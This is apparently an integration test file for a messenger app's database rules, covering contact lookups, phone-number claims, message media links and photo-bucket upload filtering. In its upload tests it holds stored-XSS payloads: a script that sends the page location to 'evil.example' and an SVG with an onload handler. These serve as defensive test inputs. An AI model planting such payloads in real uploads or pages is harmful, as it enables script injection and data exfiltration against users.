/*
 * Runs against a live test stack and checks whom a typed phone number or email reaches, what a
 * signed-in person may write, and which uploads the photo buckets accept. The first beforeAll
 * signs in five people and sets three of their phone numbers directly in the database; the tests
 * then share these people and the one stack. Lookups and writes go through a person's own client,
 * while stack.query prepares state and reads stored rows directly. Nothing is reset between tests,
 * so chats, requests and accounts made by one test are still there for the next.
 */
import { startTestStack, type TestStack } from '../../stack/testing';
import { makeCircle, messenger, type Person, rpcError, rpcOk, signInPeople } from './helpers';

// A tiny valid JPEG header is enough for storage; the bytes are never decoded.
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0, 1, 0xff, 0xd9]);
const DAN_PHONE = '+1 (212) 555-0188';

/**
 * Filled in beforeAll. Which of the last two people ends up as older is decided there by comparing
 * ids, so their display names may not agree with the variables.
 */
let stack: TestStack;
let ann: Person;
let dan: Person;
let mallory: Person;
let older: Person;
let newer: Person;

beforeAll(async () => {
  stack = await startTestStack({ template: 'app' });
  [ann, dan, mallory, older, newer] = (await signInPeople(stack, [
    'Ann Asker',
    'Dan Dialled',
    'Mallory Mimic',
    'Olga Older',
    'Nils Newer',
  ])) as [Person, Person, Person, Person, Person];
  // Set through the database connection because a client's own write to this column is expected to
  // be refused, as the first tests below check.
  await stack.query('update public.users set phone = $2 where id = $1', [dan.id, DAN_PHONE]);
  // Two numbers that end alike, so seven typed digits match both. The account with the larger
  // id is made the older one, so neither id order nor insertion order picks it by chance.
  const [first, second] = [older, newer].sort((a, b) => (a.id < b.id ? 1 : -1)) as [Person, Person];
  // The comparator returns 1 when a has the smaller id, so the sort is descending: of ids starting
  // with 3 and b, the b person comes first and becomes older. Reassign before the updates below,
  // which choose their rows through these variables.
  older = first;
  newer = second;
  // Both numbers end in 5550177 and differ only in the area code, 212 against 646. The creation
  // times, two days and one day back, give the order that the lookup has to follow.
  await stack.query(
    `update public.users set phone = $2, created_at = now() - interval '2 days' where id = $1`,
    [older.id, '212 555 0177'],
  );
  await stack.query(
    `update public.users set phone = $2, created_at = now() - interval '1 day' where id = $1`,
    [newer.id, '646 555 0177'],
  );
}, 120_000);

afterAll(async () => {
  // If the stack failed to start, the variable is still undefined; the optional call keeps the
  // teardown from adding a second error that hides the first.
  await stack?.stop();
}, 120_000);

/**
 * Asks my_chats as the given person, so the answer is the other member from that person's side. It
 * is undefined when the chat is not in their list.
 */
async function chatPartner(person: Person, chatId: string): Promise<string | undefined> {
  const chats = await rpcOk<{ chat_id: string; other_id: string }[]>(person, 'my_chats');
  return chats.find((c) => c.chat_id === chatId)?.other_id;
}

describe('phone numbers', () => {
  test.each([
    [
      'an update of their own row',
      (p: Person) => p.client.from('users').update({ phone: DAN_PHONE }).eq('id', p.id),
    ],
    [
      'an upsert of their own row',
      (p: Person) =>
        p.client.from('users').upsert(
          { id: p.id, name: p.name, phone: DAN_PHONE },
          {
            onConflict: 'id',
          },
        ),
    ],
  ])('nobody can claim a number through %s', async (_label, write) => {
    // The write is a lazy query builder, so the request is sent only by this await.
    const { error } = await write(mallory);
    // An update whose row is hidden by a row policy changes nothing and reports no error, so the
    // test insists on the permission message and then reads the column itself.
    expect(error?.message).toMatch(/permission denied/);
    const [row] = await stack.query<{ phone: string | null }>(
      'select phone from public.users where id = $1',
      [mallory.id],
    );
    expect(row?.phone).toBeNull();
  });

  test('a typed number still reaches its owner after someone tried to claim it', async () => {
    // The result is left unread because the client returns errors instead of throwing them, and
    // the refusal has its own test above. Here only the effect on later lookups counts.
    await mallory.client.from('users').update({ phone: DAN_PHONE }).eq('id', mallory.id);
    const found = await rpcOk<{ id: string }[]>(ann, 'find_by_contact', { contact: DAN_PHONE });
    expect(found.map((p) => p.id)).toEqual([dan.id]);
    const chat = await rpcOk<string>(ann, 'start_chat_by_contact', { contact: DAN_PHONE });
    expect(await chatPartner(ann, chat)).toBe(dan.id);
  });
});

describe('contacts nobody confirmed', () => {
  // An account as the auth server makes it at sign-up, before the address or number is proven.
  async function unconfirmedAccount(email: string, phone: string): Promise<string> {
    const [row] = await stack.query<{ id: string }>(
      `insert into auth.users (instance_id, aud, role, email, phone, raw_user_meta_data)
       values ('00000000-0000-0000-0000-000000000000', 'authenticated', 'authenticated', $1, $2,
         '{"full_name": "Claire Claimant"}')
       returning id`,
      [email, phone],
    );
    if (!row) throw new Error('no user');
    return row.id;
  }

  // Not found is null; any other refusal fails the test.
  const notFound = (error: { message: string }): null => {
    // Compares the whole text, so rewording this message in the database makes the three lookups
    // that use it throw instead of returning null.
    if (error.message !== 'No Velmora account with that phone number or email.') throw error;
    return null;
  };

  // Brings four functions with different results to one shape: the id of the account that was
  // reached, or null. The same test can then run over each of them.
  const lookups: [string, (contact: string) => Promise<string | null>][] = [
    [
      'find_by_contact',
      async (contact) =>
        (await rpcOk<{ id: string }[]>(ann, 'find_by_contact', { contact }))[0]?.id ?? null,
    ],
    [
      'start_chat_by_contact',
      async (contact) => {
        const { data, error } = await messenger(ann).rpc('start_chat_by_contact', { contact });
        if (error) return notFound(error);
        return (await chatPartner(ann, data as string)) ?? null;
      },
    ],
    [
      'add_relative_by_contact',
      async (contact) => {
        // The call returns the id of the new family edge, not of the person, so the target is read
        // back from the stored row.
        const { data, error } = await messenger(ann).rpc('add_relative_by_contact', {
          contact,
          relation: 'other',
        });
        if (error) return notFound(error);
        const [row] = await stack.query<{ target_id: string }>(
          'select target_id from messenger.family_edges where id = $1',
          [data],
        );
        return row?.target_id ?? null;
      },
    ],
    [
      'add_to_circle_by_contact',
      async (contact) => {
        // A new circle for each call means its invitation list holds nothing from earlier calls,
        // so the first row can only be the one just made.
        const circle = await makeCircle(ann, 'Claims', 'other', [], stack);
        const { error } = await messenger(ann).rpc('add_to_circle_by_contact', { circle, contact });
        if (error) return notFound(error);
        const [row] = await stack.query<{ user_id: string }>(
          'select user_id from messenger.circle_invites where circle_id = $1',
          [circle],
        );
        return row?.user_id ?? null;
      },
    ],
  ];

  let serial = 0;
  // Gives each test its own contacts. With serial at 1 the phone ends in 1001, and slice keeps it
  // to four digits; the email also carries the time, so it differs between runs.
  const fresh = () => {
    serial += 1;
    return {
      email: `claire.${Date.now()}.${serial}@example.com`,
      phone: `+44 20 7946 ${String(1000 + serial).slice(-4)}`,
    };
  };

  test.each(lookups)('%s finds neither an unconfirmed address nor number', async (_l, find) => {
    const { email, phone } = fresh();
    await unconfirmedAccount(email, phone);
    // The upper-case form is tried too, so ignoring letter case must not open a way to an
    // unconfirmed address.
    for (const contact of [email, email.toUpperCase(), phone]) {
      expect(await find(contact)).toBeNull();
    }
  });

  test.each(lookups)('%s finds the account once it confirmed both', async (_l, find) => {
    const { email, phone } = fresh();
    const id = await unconfirmedAccount(email, phone);
    await stack.query(
      'update auth.users set email_confirmed_at = now(), phone_confirmed_at = now() where id = $1',
      [id],
    );
    expect(await find(email)).toBe(id);
    // For add_relative_by_contact, the search by email has just created an edge to this account.
    // Deleting it lets the search by phone start without an existing request; for the other
    // lookups this normally removes nothing.
    await stack.query('delete from messenger.family_edges where target_id = $1', [id]);
    expect(await find(phone)).toBe(id);
  });

  test('a number claimed at sign-up without proof leaves its owner the only match', async () => {
    const { email } = fresh();
    await unconfirmedAccount(email, DAN_PHONE);
    const found = await rpcOk<{ id: string }[]>(ann, 'find_by_contact', { contact: DAN_PHONE });
    expect(found.map((p) => p.id)).toEqual([dan.id]);
  });

  test('a confirmed number that is later removed stops matching', async () => {
    const { email, phone } = fresh();
    const id = await unconfirmedAccount(email, phone);
    await stack.query('update auth.users set phone_confirmed_at = now() where id = $1', [id]);
    expect((await rpcOk<{ id: string }[]>(ann, 'find_by_contact', { contact: phone }))[0]?.id).toBe(
      id,
    );
    await stack.query(
      'update auth.users set phone = null, phone_confirmed_at = null where id = $1',
      [id],
    );
    expect(await rpcOk(ann, 'find_by_contact', { contact: phone })).toEqual([]);
    // Other writes to the account leave a number set on the profile alone.
    await stack.query('update public.users set phone = $2 where id = $1', [id, phone]);
    // The phone in auth.users is already null, so this update does not change it. The number
    // written to the profile just before must therefore survive and still match.
    await stack.query('update auth.users set last_sign_in_at = now(), phone = null where id = $1', [
      id,
    ]);
    expect((await rpcOk<{ id: string }[]>(ann, 'find_by_contact', { contact: phone }))[0]?.id).toBe(
      id,
    );
  });
});

describe('a contact that matches several accounts', () => {
  // Seven digits without an area code, which fit both 212 555 0177 and 646 555 0177.
  const typed = '555 0177';

  test('the lookup lists the older account first', async () => {
    const found = await rpcOk<{ id: string }[]>(ann, 'find_by_contact', { contact: typed });
    expect(found.map((p) => p.id)).toEqual([older.id, newer.id]);
  });

  test('starting a chat by it opens the chat with the person the lookup showed', async () => {
    const chat = await rpcOk<string>(ann, 'start_chat_by_contact', { contact: typed });
    expect(await chatPartner(ann, chat)).toBe(older.id);
  });

  test('a family request by it goes to the person the lookup showed', async () => {
    const edge = await rpcOk<string>(ann, 'add_relative_by_contact', {
      contact: typed,
      relation: 'cousin',
    });
    const [row] = await stack.query<{ target_id: string }>(
      'select target_id from messenger.family_edges where id = $1',
      [edge],
    );
    expect(row?.target_id).toBe(older.id);
  });

  test('a circle invitation by it goes to the person the lookup showed', async () => {
    const circle = await makeCircle(ann, 'Book club', 'friends', [], stack);
    // The returned word and the stored row are checked separately: the first says that an
    // invitation was made, the second to whom.
    expect(await rpcOk<string>(ann, 'add_to_circle_by_contact', { circle, contact: typed })).toBe(
      'invited',
    );
    const invited = await stack.query<{ user_id: string }>(
      'select user_id from messenger.circle_invites where circle_id = $1',
      [circle],
    );
    expect(invited.map((r) => r.user_id)).toEqual([older.id]);
  });

  test('one’s own number among the matches is passed over for the other account', async () => {
    // The caller is the older account, which would come first in the list, so the chat has to open
    // with the newer one. In the next call the number matches only the caller, which leaves nobody
    // to choose and gives a refusal.
    const chat = await rpcOk<string>(older, 'start_chat_by_contact', { contact: typed });
    expect(await chatPartner(older, chat)).toBe(newer.id);
    expect(await rpcError(dan, 'start_chat_by_contact', { contact: '212 555 0188' })).toContain(
      'Pick someone else',
    );
  });
});

describe('messages', () => {
  test('a sender cannot attach a picture link of their choosing', async () => {
    const chat = await rpcOk<string>(ann, 'start_chat_by_contact', { contact: dan.email });
    const { error } = await messenger(ann).from('messages').insert({
      chat_id: chat,
      sender_id: ann.id,
      body: 'look',
      media_url: 'https://tracker.example/pixel.gif?who=dan',
    });
    expect(error?.message).toMatch(/permission denied/);
    // The same insert without media_url succeeds, which shows that the column caused the refusal
    // and not the chat or the sender.
    const { data, error: textError } = await messenger(ann)
      .from('messages')
      .insert({ chat_id: chat, sender_id: ann.id, body: 'hello' })
      .select('body, media_url')
      .single();
    expect(textError).toBeNull();
    expect(data).toEqual({ body: 'hello', media_url: null });
  });
});

describe('photo buckets', () => {
  const cases: [string, Buffer | string, string][] = [
    ['an HTML page', '<script>fetch("https://evil.example/?"+location)</script>', 'text/html'],
    [
      'an SVG image',
      '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>',
      'image/svg+xml',
    ],
    ['a file without a type', 'plain bytes', 'application/octet-stream'],
  ];

  test.each(['post-media', 'profile-banners'])('%s takes a JPEG photo', async (bucket) => {
    const { error } = await ann.client.storage
      .from(bucket)
      .upload(`${ann.id}/photo_${Date.now()}.jpg`, JPEG, { contentType: 'image/jpeg' });
    expect(error).toBeNull();
  });

  test.each(
    ['post-media', 'profile-banners'].flatMap((bucket) =>
      cases.map(([label, body, type]) => [bucket, label, body, type] as const),
    ),
  )('%s refuses %s', async (bucket, _label, body, type) => {
    // The path starts with the uploader's own id, as in the JPEG test, so the refusal cannot be
    // put down to writing in someone else's folder.
    const name = `${mallory.id}/page_${Date.now()}.html`;
    const { error } = await mallory.client.storage
      .from(bucket)
      .upload(name, body, { contentType: type });
    expect(error).not.toBeNull();
    // An error alone would not prove that nothing was kept, so the object table is searched for
    // the name as well.
    const stored = await stack.query('select 1 from storage.objects where name = $1', [name]);
    expect(stored).toEqual([]);
  });
});
